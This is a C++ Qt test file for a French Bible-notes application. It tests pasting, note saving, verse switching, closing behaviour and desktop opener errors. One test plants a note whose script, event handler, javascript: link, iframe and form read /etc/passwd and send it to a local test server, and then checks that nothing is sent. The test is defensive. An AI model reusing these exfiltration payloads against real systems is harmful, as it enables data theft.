
    // Ctrl+V, Shift+Insert and the middle button with nothing on the clipboard (nothing copied
    // since the desktop started) leave the note as typed; a copied text pastes as before.
    void pastingNothingKeepsTheNote() {
        frmEditeur* editor = openEditorByItsKey();
        QVERIFY(editor);
        QVERIFY(QTest::qWaitForWindowActive(editor));
        QWidget* page = editor->txtNote->viewport();
        QTest::mouseClick(page, Qt::LeftButton, {}, page->rect().center());
        QTest::keyClicks(editor->txtNote, "ma note");
        QGuiApplication::clipboard()->clear(QClipboard::Clipboard);
        if (QGuiApplication::clipboard()->supportsSelection()) QGuiApplication::clipboard()->clear(QClipboard::Selection);
        QTest::keyClick(editor->txtNote, Qt::Key_V, Qt::ControlModifier);
        QTest::keyClick(editor->txtNote, Qt::Key_Insert, Qt::ShiftModifier);
        QTest::keyClick(editor->txtNote, Qt::Key_Insert, Qt::ControlModifier | Qt::ShiftModifier);
        QTest::mouseClick(page, Qt::MiddleButton, {}, page->rect().center());
        QCOMPARE(editor->txtNote->toPlainText(), QStringLiteral("ma note"));
        QGuiApplication::clipboard()->setText(QStringLiteral(" copiée"));
        QTRY_VERIFY(QGuiApplication::clipboard()->text() == QStringLiteral(" copiée"));
        QTest::keyClick(editor->txtNote, Qt::Key_End, Qt::ControlModifier);
        QTest::keyClick(editor->txtNote, Qt::Key_V, Qt::ControlModifier);
        QCOMPARE(editor->txtNote->toPlainText(), QStringLiteral("ma note copiée"));
    }

    // Character references typed in a note come back as typed, not as the letters they name,
    // beside letters typed as such; saving them again writes the same bytes. A note file saved
    // before (letters as references, "<br>" line starts) reads as it always did.
    void referencesTypedInANoteComeBackAsTyped() {
        loadMain();
        const auto ctrlN = [this]() -> frmEditeur* {
            main_->activateWindow();
            if (!QTest::qWaitForWindowActive(main_)) return nullptr;
            QTest::keyClick(main_, Qt::Key_N, Qt::ControlModifier);
            if (!QTest::qWaitFor([] { return Forms::isLoaded<frmEditeur>(); }, 5000)) return nullptr;
            return Forms::get<frmEditeur>();
        };
        const struct {
            QString typed;
            QByteArray saved;
        } cases[] = {
            {"code &#955; et &amp; fin", "code &#0955; et &amp; fin\r\n"},
            {"λ &#955; &#0955;", "&#955; &#0955; &#00955;\r\n"},
            {"&#&#1488; &#x3bb; &#233; &#955", "&#&#01488; &#x3bb; &#233; &#955\r\n"},
        };
        int verse = 0;
        for (const auto& c : cases) {
            select("Genèse", "1", QString::number(++verse));
            const std::filesystem::path file = userPath("modules/NP/Genèse 1-" + std::to_string(verse) + ".txt");
            frmEditeur* editor = ctrlN();
            QVERIFY(editor && QTest::qWaitForWindowExposed(editor));
            QTest::mouseClick(editor->txtNote->viewport(), Qt::LeftButton, {}, editor->txtNote->viewport()->rect().center());
            typing::typeText(editor->txtNote, c.typed);
            QTest::keyClick(editor->txtNote, Qt::Key_Return);
            typing::typeText(editor->txtNote, QStringLiteral("fin"));
            QCOMPARE(editor->txtNote->toPlainText(), c.typed + "\nfin");
            QTest::mouseClick(editor->Command3, Qt::LeftButton, {}, editor->Command3->rect().center());
            QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
            QVERIFY(!Forms::isLoaded<frmEditeur>());
            const QByteArray saved = c.saved.chopped(2) + "\r\n<br>fin\r\n";
            QCOMPARE(QByteArray::fromStdString(readBytes(file)), saved);
            editor = ctrlN();
            QVERIFY(editor);
            QCOMPARE(editor->txtNote->toPlainText(), c.typed + "\nfin");
            QTest::mouseClick(editor->Command3, Qt::LeftButton, {}, editor->Command3->rect().center());
            QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
            QCOMPARE(QByteArray::fromStdString(readBytes(file)), saved);
        }
        QVERIFY(messages_.isEmpty());

        writeBytes(userPath("modules/NP/Genèse 1-9.txt"), "&#955;&#972;&#947;&#959;&#962; &#1488; &amp; &#233;\r\n<br>b\r\n");
        select("Genèse", "1", "9");
        frmEditeur* editor = ctrlN();
        QVERIFY(editor);
        QCOMPARE(editor->txtNote->toPlainText(), QString("λόγος א &amp; &#233;\nb"));
    }

    void anotherVerseNeverOverwritesTheNoteOpen() {
        loadMain();
        select("Genèse", "1", "1");
        frmEditeur* editor = openEditor();
        editor->txtNote->setPlainText("note de 1:1");
        editor->txtNote->document()->setModified(true);
        select("Genèse", "1", "2");
        answer_ = QMessageBox::Cancel;  // keep the note of 1:1 open
        QCOMPARE(openEditor(), editor);
        QCOMPARE(questions_.size(), 1);
        QCOMPARE(editor->lblVerset->text(), QString("Genèse 1:1"));
        QCOMPARE(editor->txtNote->toPlainText(), QString("note de 1:1"));
        answer_ = QMessageBox::Yes;  // save 1:1, then open 1:2
        openEditor();
        QCOMPARE(editor->lblVerset->text(), QString("Genèse 1:2"));
        QCOMPARE(editor->txtNote->toPlainText(), QString());
        QCOMPARE(QByteArray::fromStdString(readBytes(userPath("modules/NP/Genèse 1-1.txt"))),
                 QByteArray("note de 1:1\r\n"));
        QVERIFY(!std::filesystem::exists(userPath("modules/NP/Genèse 1-2.txt")));
        // The same verse again keeps what the box holds.
        editor->txtNote->setPlainText("brouillon");
        openEditor();
        QCOMPARE(editor->txtNote->toPlainText(), QString("brouillon"));
        // An unknown book has no note file.
        messages_.clear();
        select("Tobie", "1", "1");
        openEditor();
        QCOMPARE(messages_.size(), 1);
        QCOMPARE(editor->lblVerset->text(), QString("Genèse 1:2"));
    }

    void aFailedSaveKeepsTheTextAndTheOldFile() {
        // The old note lies in the data layer; the user layer cannot take a folder "modules".
        data_ = std::make_unique<QTemporaryDir>();
        const std::filesystem::path data = data_->path().toStdString();
        std::filesystem::copy(kMainData.toStdString(), data, std::filesystem::copy_options::recursive);
        writeBytes(data / "modules/NP/Genèse 1-1.txt", "ancienne\r\n<br>note\r\n");
        writeBytes(userPath("modules"), "not a folder");
        setDataFolder(DataFolder(data, user_->path().toStdString()));
        loadMain();
        select("Genèse", "1", "1");
        frmEditeur* editor = openEditor();
        QCOMPARE(editor->txtNote->toPlainText(), QString("ancienne\nnote"));
        editor->txtNote->setPlainText("nouvelle note");
        editor->Command3->click();
        QCOMPARE(messages_.size(), 1);
        // The note named by its path in its folder, with the reason.
        QCOMPARE(messages_[0].text, QString("La note n'a pas pu être enregistrée dans le fichier « modules/NP/Genèse "
                                            "1-1.txt » (un fichier est à la place d'un dossier). Le texte reste "
                                            "dans l'éditeur."));
        QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
        QVERIFY(Forms::isLoaded<frmEditeur>());
        QCOMPARE(editor->txtNote->toPlainText(), QString("nouvelle note"));
        QCOMPARE(readBytes(data / "modules/NP/Genèse 1-1.txt"), std::string("ancienne\r\n<br>note\r\n"));
    }

    void aNoteWithAScriptShowsFormattedAndSendsNothing() {
        webtest::LocalWebServer server;
        QVERIFY(server.listening());
        const std::string host = server.url("").toString().toStdString();
        // A note that reads a local file and sends it away, four ways; and formatting.
        const std::string note =
            "<b id=bold>gras</b> <i>italique</i> <font color='red' id=red>rouge</font>\r\n"
            "<br><script>var x = new XMLHttpRequest(); x.open('GET', 'file:///etc/passwd', false); x.send();"
            "new Image().src = '" + host + "/script?d=' + encodeURIComponent(x.responseText);"
            "document.title = 'script';</script>\r\n"
            "<br><img src=nothing.png onerror=\"new Image().src='" + host + "/onerror'; document.title='handler'\">"
            "<a id=link href=\"javascript:new Image().src='" + host + "/link'\">lien</a>\r\n"
            "<br><iframe src='" + host + "/frame'></iframe><object data='" + host + "/object'></object>"
            "<form action='" + host + "/form'><input name=q value=v></form><img id=pic src='" + host + "/picture'>\r\n";
        writeBytes(userPath("modules/NP/Genèse 1-1.txt"), note);
        loadMain();
        select("Genèse", "1", "1");
        main_->menuItem("mnuNPV")->trigger();
        QVERIFY(Forms::isLoaded<frmNP>());
        WebView* view = Forms::get<frmNP>()->web;
        QTRY_VERIFY_WITH_TIMEOUT(webtest::loadedText(view).contains("italique"), 20000);
        // The formatting shows; the link is still there to click, and leads nowhere.
        QCOMPARE(webtest::evaluate(view, "getComputedStyle(document.getElementById('bold')).fontWeight").toString(),
                 QString("700"));
        QCOMPARE(webtest::evaluate(view, "getComputedStyle(document.getElementById('red')).color").toString(),
                 QString("rgb(255, 0, 0)"));
        QCOMPARE(webtest::evaluate(view, "document.getElementById('link').textContent").toString(), QString("lien"));
        QCOMPARE(webtest::evaluate(view, "document.querySelectorAll('script, iframe, object, form, input').length")
                     .toInt(),
                 0);
        // The user clicks the link where it is drawn.
        const QVariantList at = webtest::evaluate(view, "(function(){var r=document.getElementById('link')"
                                                        ".getBoundingClientRect();return [r.left+r.width/2,"
                                                        "r.top+r.height/2];})()")
                                    .toList();
        QCOMPARE(at.size(), 2);
        QTRY_VERIFY(view->focusProxy());
        QTest::mouseClick(view->focusProxy(), Qt::LeftButton, {}, QPoint(at[0].toInt(), at[1].toInt()));
        QTest::qWait(1500);
        QCOMPARE(webtest::title(view), QString());
        QCOMPARE(server.requests(), QStringList());
        // The note on disk is as it was written.
        QCOMPARE(readBytes(userPath("modules/NP/Genèse 1-1.txt")), note);
    }

    void anUnwritableNotePageIsShownAndAFailedPassageIsSaid() {
        writeBytes(userPath("modules/NP/Genèse 1-1.txt"), "une note\r\n");
        loadMain();
        // The user layer's "tools" is a file: the note page cannot be written, and the note is
        // shown from memory; at most the notice that nothing can be saved is said.
        std::filesystem::remove_all(userPath("tools"));
        writeBytes(userPath("tools"), "not a folder");
        select("Genèse", "1", "1");
        main_->menuItem("mnuNPV")->trigger();
        QTRY_VERIFY_WITH_TIMEOUT(webtest::loadedText(Forms::get<frmNP>()->web).contains("une note"), 20000);
        for (const MessageRequest& m : messages_) QVERIFY2(m.text.contains("n'accepte pas"), qPrintable(m.text));
        messages_.clear();

        // A folder where the remembered passage goes: the chapter is shown, and the failed write
        // is said, once, not at every passage.
        std::filesystem::remove(userPath("tools"));
        std::filesystem::create_directories(userPath("tools/prefs.ini/inside"));
        main_->cboVersions->setEditText("LSG");
        QTest::mouseClick(main_->btnGo, Qt::LeftButton);
        QTest::mouseClick(main_->btnGo, Qt::LeftButton);
        const QString passage = QString("Le passage n'a pas pu être mémorisé dans le fichier %1 : il ne sera pas "
                                        "repris au prochain démarrage.")
                                    .arg(QString::fromStdString(userPath("tools/prefs.ini").string()));
        QCOMPARE(messages_.size(), 1);
        QCOMPARE(messages_[0].text, passage);
        QVERIFY(!main_->childWindows().isEmpty());

        // A passage the go button refuses is not remembered: nothing is written, nothing more said
        // of the remembered passage, even once it can be written again.
        std::filesystem::remove_all(userPath("tools/prefs.ini"));
        messages_.clear();
        select("Genèse", "99", "1");
        QTest::mouseClick(main_->btnGo, Qt::LeftButton);
        QCOMPARE(messages_.size(), 1);
        QVERIFY(messages_[0].text != passage);
        QVERIFY(!std::filesystem::exists(userPath("tools/prefs.ini")));
        main_->close();
        QVERIFY(!std::filesystem::exists(userPath("tools/prefs.ini")));
    }

    // A page that asks without end (a web page's confirmations) in a window of the main window:
    // a click on that window's close button closes it, and closing the main window ends the
    // program, each at once, the page's question answered "Annuler".
    void closingWorksWhileAPageAsks() {
        if (!wm::managedByWindowManager()) QSKIP("no window manager on this display");
        webtest::LocalWebServer server;
        QVERIFY(server.listening());
        server.serve("/question.htm", "<html><body><p>question</p><script>setTimeout(function () {"
                                      " for (;;) { confirm('encore'); } }, 200);</script></body></html>");
        loadMain();
        const auto pageDialog = []() -> QWidget* {
            for (QWidget* w : QApplication::topLevelWidgets())
                if (w->isVisible() && w->windowTitle() == QLatin1String("Message de la page")) return w;
            return nullptr;
        };
        // The program's end takes its windows, and their pages, with it.
        frmMain::setProgramEnd([this] {
            ++programEnds_;
            for (QMdiSubWindow* sub : main_->childWindows()) delete sub;
        });
        const auto restoreEnd = qScopeGuard([this] { frmMain::setProgramEnd([this] { ++programEnds_; }); });
        for (const bool wholeProgram : {false, true}) {
            auto* view = new WebView;
            QPointer<QMdiSubWindow> sub = main_->addChild(view);
            sub->show();
            // Not maximised (as earlier windows may have left the main window): its own title bar.
            sub->showNormal();
            sub->setGeometry(0, 0, 400, 300);
            main_->mdiArea()->setActiveSubWindow(sub);
            QElapsedTimer closing;
            bool answeredByTest = false;
            // The test's waits stand still while the page's dialog is open: the user's close is
            // done beside them, and a dialog still there 15 s later is answered by the test.
            QTimer user;
            user.setInterval(100);
            connect(&user, &QTimer::timeout, this, [&] {
                QWidget* dialog = pageDialog();
                if (!dialog) return;
                if (!closing.isValid()) {
                    closing.start();
                    if (wholeProgram) {
                        QVERIFY(wm::closeAsTheWindowManager(main_));
                        return;
                    }
                    // The close button of the inner window's title bar.
                    QStyleOptionTitleBar option;
                    option.initFrom(sub);
                    option.subControls = QStyle::SC_All;
                    option.titleBarFlags = sub->windowFlags();
                    option.rect = QRect(0, 0, sub->width(), sub->style()->pixelMetric(QStyle::PM_TitleBarHeight, &option, sub));
                    const QRect button = sub->style()->subControlRect(QStyle::CC_TitleBar, &option,
                                                                      QStyle::SC_TitleBarCloseButton, sub);
                    // The pointer goes to the button first, as the user's hand does: the window
                    // knows its button is pointed at only once the pointer's move has come back
                    // from the display, and a click before that presses no button.
                    QTest::mouseMove(sub, button.center());
                    (void)QTest::qWaitFor([&] { return !sub || sub->underMouse(); }, 5000);
                    QTest::qWait(50);
                    if (!sub) return;
                    QTest::mouseClick(sub, Qt::LeftButton, {}, button.center());
                } else if (closing.elapsed() > 15000) {
                    answeredByTest = true;
                    static_cast<QDialog*>(dialog)->reject();
                }
            });
            user.start();
            view->load(server.url("/question.htm"));
            if (wholeProgram) QTRY_VERIFY_WITH_TIMEOUT(programEnds_ == 1 || answeredByTest, 40000);
            else QTRY_VERIFY_WITH_TIMEOUT(!sub || answeredByTest, 40000);
            user.stop();
            QVERIFY2(!answeredByTest, wholeProgram ? "main window" : "inner window");
            QVERIFY(closing.isValid() && closing.elapsed() < 5000);
            QTest::qWait(300);
            QVERIFY(!pageDialog());
            if (wholeProgram) QVERIFY(!main_->isVisible());
        }
    }

    void endingWithUnsavedEditsAsksFirst() {
        loadMain();
        select("Genèse", "1", "1");
        frmEditeur* editor = openEditor();
        editor->txtNote->setPlainText("pas encore enregistrée");
        editor->txtNote->document()->setModified(true);
        answer_ = QMessageBox::Cancel;
        main_->close();
        QCOMPARE(questions_.size(), 1);
        QCOMPARE(programEnds_, 0);
        QVERIFY(editor->isVisible());
        answer_ = QMessageBox::Yes;
        main_->close();
        QCOMPARE(programEnds_, 1);
        QCOMPARE(QByteArray::fromStdString(readBytes(userPath("modules/NP/Genèse 1-1.txt"))),
                 QByteArray("pas encore enregistr\xE9" "e\r\n"));
    }

    // ---- the desktop opener ---------------------------------------------------------------

    // "Signaler un bogue" chosen in the "?" menu with the mouse, the desktop's opener failing
    // (a stand-in that fails as xdg-open does, or none at all): the failure is said. Without a
    // mail program known to the desktop it is said at once, not after the opener's search.
    void aFailedDesktopOpenerIsSaid() {
        useData(kMainData);
        loadMain();
        main_->activateWindow();
        QVERIFY(QTest::qWaitForWindowActive(main_));
        const auto standIn = [](const QTemporaryDir& bin, const QByteArray& script) {
            QFile opener(bin.filePath(QStringLiteral("xdg-open")));
            QVERIFY(opener.open(QIODevice::WriteOnly));
            opener.write(script);
            opener.close();
            opener.setPermissions(QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
        };
        QTemporaryDir bin, slowBin, empty, desktop;
        standIn(bin, "#!/bin/sh\necho \"xdg-open: no method available for opening '$1'\" >&2\nexit 3\n");
        standIn(slowBin, "#!/bin/sh\nsleep 5\nexit 3\n");
        // The desktop's program lists: empty, or naming a mail program.
        QVERIFY(QDir(desktop.path()).mkpath("config") && QDir(desktop.path()).mkpath("data"));
        const QString mimeApps = desktop.filePath("config/mimeapps.list");
        const char* xdg[] = {"XDG_CONFIG_HOME", "XDG_CONFIG_DIRS", "XDG_DATA_HOME", "XDG_DATA_DIRS", "BROWSER"};
        QList<QByteArray> saved;
        for (const char* name : xdg) saved << qgetenv(name);
        for (const char* name : {"XDG_CONFIG_HOME", "XDG_CONFIG_DIRS"}) qputenv(name, desktop.filePath("config").toLocal8Bit());
        for (const char* name : {"XDG_DATA_HOME", "XDG_DATA_DIRS"}) qputenv(name, desktop.filePath("data").toLocal8Bit());
        qunsetenv("BROWSER");
        const QByteArray path = qgetenv("PATH");
        installDesktopOpener();
        const auto restore = qScopeGuard([&] {
            qputenv("PATH", path);
            for (int i = 0; i < 5; ++i) {
                if (saved[i].isNull()) qunsetenv(xdg[i]);
                else qputenv(xdg[i], saved[i]);
            }
            for (const char* scheme : {"mailto", "http", "https"})
                QDesktopServices::setUrlHandler(scheme, this, "openUrl");
            QDesktopServices::unsetUrlHandler("file");
        });
        struct Case {
            QString folder;
            bool mailProgramListed;
        };
        for (const Case& c : {Case{bin.path(), true}, Case{slowBin.path(), false}, Case{empty.path(), false}}) {
            QFile::remove(mimeApps);
            if (c.mailProgramListed) {
                QFile list(mimeApps);
                QVERIFY(list.open(QIODevice::WriteOnly));
                list.write("[Default Applications]\nx-scheme-handler/mailto=courrier.desktop;\n");
            }
            messages_.clear();
            qputenv("PATH", c.folder.toLocal8Bit());
            QMenu* help = main_->mnuHelp;
            QAction* bug = main_->menuItem("mnuBogue");
            QTest::mouseClick(main_->menuBar(), Qt::LeftButton, {},
                              main_->menuBar()->actionGeometry(help->menuAction()).center());
            QTRY_VERIFY(help->isVisible());
            QElapsedTimer clock;
            clock.start();
            QTest::mouseClick(help, Qt::LeftButton, {}, help->actionGeometry(bug).center());
            QTRY_COMPARE(messages_.size(), 1);
            QVERIFY2(messages_[0].text.startsWith(
                         QStringLiteral("Aucun programme de messagerie n'est installé pour ouvrir « mailto:")),
                     qPrintable(messages_[0].text));
            QCOMPARE(messages_[0].icon, QMessageBox::Warning);
            if (!c.mailProgramListed) QVERIFY2(clock.elapsed() < 2000, qPrintable(QString::number(clock.elapsed())));
            QTRY_VERIFY(!QApplication::overrideCursor());
        }
        QVERIFY(opened_.isEmpty());

        // Each kind of address has its own words.
        const QString missing = QStringLiteral("/nulle/part/é.pdf");
        QCOMPARE(desktopOpenFailure(QUrl::fromLocalFile(missing), 2),
                 QStringLiteral("Le fichier « /nulle/part/é.pdf » est introuvable : il n'a pas pu être ouvert."));
        QCOMPARE(desktopOpenFailure(QUrl::fromLocalFile(missing), 3),
                 QStringLiteral("Aucun programme n'est installé pour ouvrir le fichier « /nulle/part/é.pdf »."));
        QCOMPARE(desktopOpenFailure(QUrl(QStringLiteral("https://example.org/λόγος")), -1),
                 QStringLiteral("Aucun navigateur web n'est installé pour ouvrir l'adresse « https://example.org/λόγος »."));
        QCOMPARE(desktopOpenFailure(QUrl(QStringLiteral("https://example.org/")), 4),
                 QStringLiteral("L'ouverture de « https://example.org/ » a échoué (code 4)."));
    }
};

ORVANEL_UI_TEST_MAIN(ShellServicesTest)
#include "shell_services_test.moc"
